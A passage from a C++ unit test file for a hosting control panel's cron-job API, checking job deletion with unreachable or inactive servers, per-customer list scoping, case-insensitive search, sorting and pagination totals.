  EXPECT_EQ(cron_calls(agent_), (std::vector<std::string>{"DELETE " + agent_path,
                                                          "DELETE " + agent_path}));

  // Gone on the agent already: removed.
  agent_.on("DELETE", "/api/v1/cron/" + std::to_string(theirs.id), {.status = 404});
  // The 404 has no body here, so the status alone decides. An admin may delete a job of any
  // customer.
  EXPECT_EQ(admin("DELETE", "/cron/" + std::to_string(theirs.id)).status, 200);
  EXPECT_FALSE(row(theirs.id));
}

// A job whose server is missing or switched off could otherwise not be deleted at all. Here the
// row goes without an agent call, whereas an update on an inactive server is refused with 502.
TEST_F(CronTest, DeleteWithoutAReachableServerDeletesTheRow) {
  auto o = owner("web_y1");
  auto bare = owner("web_y2", {}, 0);
  auto no_server = stored(bare, "no server");
  auto off_server = stored(o, "server off");
  EXPECT_EQ(admin("DELETE", "/cron/" + std::to_string(no_server.id)).status, 200);
  EXPECT_FALSE(row(no_server.id));
  ASSERT_TRUE(pool().exec("UPDATE servers SET active = false WHERE id = $1", {web_.id}));
  EXPECT_EQ(admin("DELETE", "/cron/" + std::to_string(off_server.id)).status, 200);
  EXPECT_FALSE(row(off_server.id));
  EXPECT_TRUE(cron_calls(agent_).empty());
  // One entry for two deletes: the inactive server is logged, while the job whose site has no
  // server goes without this message.
  EXPECT_EQ(logs_.with_msg("failed to resolve agent").size(), 1u);
}

// --- lists --------------------------------------------------------------------------

TEST_F(CronTest, ListsShowTheSiteAndKeepToTheCaller) {
  auto o = owner("web_z1");
  auto other = owner("web_z2");
  stored(o, "backup db");
  auto orphan = stored(o, "orphan");
  stored(other, "theirs");
  // The label "orphan" does not contain the search word, so this job can be found by its command
  // alone, and the capital B needs a match that ignores case.
  ASSERT_TRUE(pool().exec("UPDATE cron_jobs SET command = 'Backup.sh' WHERE id = $1", {orphan.id}));

  const auto labels = [&](const HttpResponse& r) {
    EXPECT_EQ(r.status, 200) << r.body;
    std::vector<std::string> out;
    // The list is nested: the outer "data" holds the page with its totals, and the page's own
    // "data" holds the items. The page is copied because json_of returns a temporary.
    auto page = json_of(r)["data"].as_object();
    for (auto& item : page["data"].as_array()) {
      auto& i = item.as_object();
      out.push_back(text(i["label"]) + "@" + text(i["site_domain"]));
    }
    return out;
  };
  EXPECT_EQ(labels(admin("GET", "/cron?sort=label")),
            (std::vector<std::string>{"backup db@web_z1.example", "orphan@web_z1.example", "theirs@web_z2.example"}));
  // The same list as the admin's but cut down to the caller's two jobs, in reverse order.
  EXPECT_EQ(labels(as(o.auth, "GET", "/cron?sort=label&order=desc")),
            (std::vector<std::string>{"orphan@web_z1.example", "backup db@web_z1.example"}));
  // label or command, in any letter case
  EXPECT_EQ(labels(as(o.auth, "GET", "/cron?search=BACKUP&sort=label")),
            (std::vector<std::string>{"backup db@web_z1.example", "orphan@web_z1.example"}));
  // The filter narrows within the caller's own jobs. Another customer's subscription id gives an
  // empty list, not an error and not that customer's jobs.
  EXPECT_EQ(labels(as(o.auth, "GET", "/cron?subscription_id=" + std::to_string(other.sub.id))),
            std::vector<std::string>{});
  auto r = as(o.auth, "GET", "/cron?subscription_id=abc");
  // An id that cannot be read matches nothing. Ignoring the filter would return both of the
  // caller's jobs instead.
  EXPECT_EQ(labels(r), std::vector<std::string>{});
  EXPECT_EQ(json_of(r)["data"].as_object()["total"].as_int64(), 0);

  // Three jobs at two per page make two pages, and the second holds the one left over. The total
  // counts all matches, not those on this page.
  auto page = json_of(admin("GET", "/cron?per_page=2&page=2"))["data"].as_object();
  EXPECT_EQ(page["total"].as_int64(), 3);
  EXPECT_EQ(page["total_pages"].as_int64(), 2);
  EXPECT_EQ(page["data"].as_array().size(), 1u);
}

}  // namespace
}  // namespace zorvik::testing
